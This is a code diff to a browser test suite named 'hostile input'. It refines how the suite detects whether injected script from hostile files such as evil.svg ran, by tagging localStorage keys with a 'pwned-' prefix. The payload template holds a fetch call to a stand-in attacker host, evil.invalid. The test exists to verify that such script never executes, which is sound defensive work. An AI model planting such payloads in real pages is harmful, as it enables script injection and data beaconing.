@@ -197,7 +197,7 @@ test.describe('hostile input', () => {
       };
     });
     const run = (label: string) =>
-      `${mark(label)};localStorage.setItem('${label}','ran');fetch('http://evil.invalid/${label}')`;
+      `${mark(label)};localStorage.setItem('pwned-${label}','ran');fetch('http://evil.invalid/${label}')`;
     const hostile = [
       {
         name: 'evil.svg',
@@ -284,7 +284,9 @@ test.describe('hostile input', () => {
 
     expect(opened.size).toBeGreaterThanOrEqual(2);
     expect(await marks(page)).toEqual([]);
-    const ran = await page.evaluate(() => Object.keys(localStorage));
+    const ran = await page.evaluate(() =>
+      Object.keys(localStorage).filter((k) => k.startsWith('pwned-')),
+    );
     expect(ran).toEqual([]);
     expect(requested).toEqual([]);
   });
